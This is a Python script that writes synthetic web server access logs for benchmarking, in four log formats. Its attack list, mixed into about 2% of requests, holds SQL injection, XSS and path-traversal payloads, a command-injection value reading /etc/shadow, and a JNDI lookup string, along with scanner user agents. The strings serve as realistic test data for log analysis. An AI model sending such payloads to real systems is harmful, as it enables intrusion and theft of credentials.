#!/usr/bin/env python3
# SPDX-License-Identifier: Apache-2.0
"""Writes a synthetic access log for benchmarks: combined format, or the same requests as
JSON lines, HAProxy (option httplog, syslog header) or IIS W3C lines (--format).

About 2,000 clients and 5,000 paths with a skewed (Zipf-like) popularity, realistic user
agents, referers, status codes and sizes, one day of increasing time stamps, and about 2% of
requests carrying attacks (SQL injection, path traversal, XSS, command injection, scanners).
Deterministic for a given seed.
"""
import argparse
import bisect
import datetime
import json
import random


def zipf_picker(rng, items, s=1.1):
    weights = [1.0 / (i + 1) ** s for i in range(len(items))]
    total = 0.0
    cumulative = []
    for w in weights:
        total += w
        cumulative.append(total)

    def pick():
        return items[bisect.bisect_left(cumulative, rng.random() * total)]
    return pick


def main():
    ap = argparse.ArgumentParser()
    ap.add_argument("out")
    ap.add_argument("--lines", type=int, default=1_000_000)
    ap.add_argument("--clients", type=int, default=2000)
    ap.add_argument("--paths", type=int, default=5000)
    ap.add_argument("--attacks", type=float, default=0.02)
    ap.add_argument("--seed", type=int, default=7)
    ap.add_argument("--format", choices=["combined", "json", "haproxy", "iis"], default="combined")
    a = ap.parse_args()
    rng = random.Random(a.seed)

    clients = set()
    while len(clients) < a.clients:
        first = rng.choice([23, 31, 37, 45, 51, 62, 66, 77, 81, 91, 103, 114, 139, 157, 178,
                            185, 193, 203, 212, 217])
        clients.add(f"{first}.{rng.randrange(256)}.{rng.randrange(256)}.{rng.randrange(1, 255)}")
    clients = sorted(clients)
    rng.shuffle(clients)
    pick_client = zipf_picker(rng, clients, 0.9)

    sections = ["products", "category", "blog", "api/v1/items", "api/v2/orders", "static/img",
                "static/js", "static/css", "user", "search", "docs", "media", "tag", "news"]
    exts = ["", ".html", ".php", ".png", ".jpg", ".js", ".css", ".json", ".svg"]
    paths = set(["/", "/favicon.ico", "/robots.txt", "/login", "/logout", "/sitemap.xml"])
    while len(paths) < a.paths:
        sec = rng.choice(sections)
        p = f"/{sec}/{rng.randrange(100000)}{rng.choice(exts)}"
        if rng.random() < 0.25:
            p += f"?page={rng.randrange(1, 40)}"
        paths.add(p)
    paths = sorted(paths)
    rng.shuffle(paths)
    pick_path = zipf_picker(rng, paths, 1.0)

    agents = [
        "Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/124.0.0.0 Safari/537.36",
        "Mozilla/5.0 (Macintosh; Intel Mac OS X 10_15_7) AppleWebKit/605.1.15 (KHTML, like Gecko) Version/17.4 Safari/605.1.15",
        "Mozilla/5.0 (X11; Linux x86_64; rv:125.0) Gecko/20100101 Firefox/125.0",
        "Mozilla/5.0 (iPhone; CPU iPhone OS 17_4 like Mac OS X) AppleWebKit/605.1.15 (KHTML, like Gecko) Version/17.4 Mobile/15E148 Safari/604.1",
        "Mozilla/5.0 (Linux; Android 14; Pixel 8) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/124.0.0.0 Mobile Safari/537.36",
        "Mozilla/5.0 (compatible; Googlebot/2.1; +http://www.google.com/bot.html)",
        "Mozilla/5.0 (compatible; bingbot/2.0; +http://www.bing.com/bingbot.htm)",
        "Mozilla/5.0 (compatible; AhrefsBot/7.0; +http://ahrefs.com/robot/)",
        "curl/8.5.0", "python-requests/2.31.0", "Go-http-client/1.1", "-",
    ]
    pick_agent = zipf_picker(rng, agents, 1.2)
    attack_agents = ["sqlmap/1.8#stable (https://sqlmap.org)", "Mozilla/5.0 zgrab/0.x",
                     "Nikto/2.5.0", "Mozilla/5.0 (compatible; Nmap Scripting Engine)"]
    attacks = [
        "/products.php?id=1'%20union%20select%201,2,3--", "/item?id=1' union select 1--",
        "/index.php?page=../../etc/passwd", "/../../../../etc/passwd",
        "/search?q=<script>alert(1)</script>", "/search?q=%3Cscript%3Ealert(1)%3C/script%3E",
        "/cgi-bin/test.cgi?cmd=;cat%20/etc/shadow", "/.env", "/.git/config",
        "/wp-login.php", "/phpmyadmin/index.php", "/?x=${jndi:ldap://198.51.100.1/a}",
        "/api/v1/items?id=1%20or%201=1", "/download?file=....//....//etc/hosts",
    ]
    statuses = [200] * 80 + [304] * 8 + [404] * 6 + [301, 302, 302] + [500, 403, 206]
    referers = ["-", "-", "-", "https://www.example.com/", "https://www.google.com/",
                "https://www.example.com/products/", "https://www.bing.com/"]
    methods = ["GET"] * 90 + ["POST"] * 8 + ["HEAD", "PUT"]

    start = datetime.datetime(2024, 5, 1, 0, 0, 0)
    step = 86400.0 / a.lines
    with open(a.out, "w", encoding="utf-8") as f:
        if a.format == "iis":
            f.write("#Software: Microsoft Internet Information Services 10.0\n#Version: 1.0\n"
                    "#Date: 2024-05-01 00:00:00\n#Fields: date time s-ip cs-method cs-uri-stem "
                    "cs-uri-query s-port cs-username c-ip cs(User-Agent) cs(Referer) sc-status "
                    "sc-substatus sc-win32-status time-taken\n")
        t = 0.0
        for _ in range(a.lines):
            t += step * rng.uniform(0.5, 1.5)
            when = start + datetime.timedelta(seconds=t)
            if rng.random() < a.attacks:
                path, agent, status = rng.choice(attacks), rng.choice(attack_agents), rng.choice(
                    [200, 400, 403, 404])
                client = rng.choice(clients[-50:])
            else:
                path, agent, status = pick_path(), pick_agent(), rng.choice(statuses)
                client = pick_client()
            size = 0 if status == 304 else rng.randrange(120, 250000)
            method, referer = rng.choice(methods), rng.choice(referers)
            if a.format == "combined":
                ts = when.strftime("%d/%b/%Y:%H:%M:%S +0800")
                f.write(f'{client} - - [{ts}] "{method} {path} HTTP/1.1" {status} '
                        f'{size} "{referer}" "{agent}"\n')
            elif a.format == "json":
                f.write(json.dumps({"time": when.strftime("%Y-%m-%dT%H:%M:%S+08:00"),
                                    "url": path, "client_ip": client, "method": method,
                                    "status_code": status, "size": size, "referer": referer,
                                    "user_agent": agent}, separators=(",", ":")) + "\n")
            elif a.format == "haproxy":
                ms = when.microsecond // 1000
                f.write(f'{when.strftime("%b %d %H:%M:%S")} lb1 haproxy[2101]: {client}:'
                        f'{rng.randrange(1024, 65536)} [{when.strftime("%d/%b/%Y:%H:%M:%S")}.'
                        f'{ms:03d}] web_in~ app_pool/app{rng.randrange(1, 5)} 0/0/1/12/13 '
                        f'{status} {size} - - ---- 3/3/0/0/0 0/0 '
                        f'"{method} {path.replace(" ", "%20")} HTTP/1.1"\n')
            else:
                stem, _, query = path.replace(" ", "+").partition("?")
                f.write(f'{when.strftime("%Y-%m-%d %H:%M:%S")} 10.0.0.4 {method} {stem} '
                        f'{query or "-"} 443 - {client} {agent.replace(" ", "+")} '
                        f'{referer} {status} 0 0 15\n')

if __name__ == "__main__":
    main()
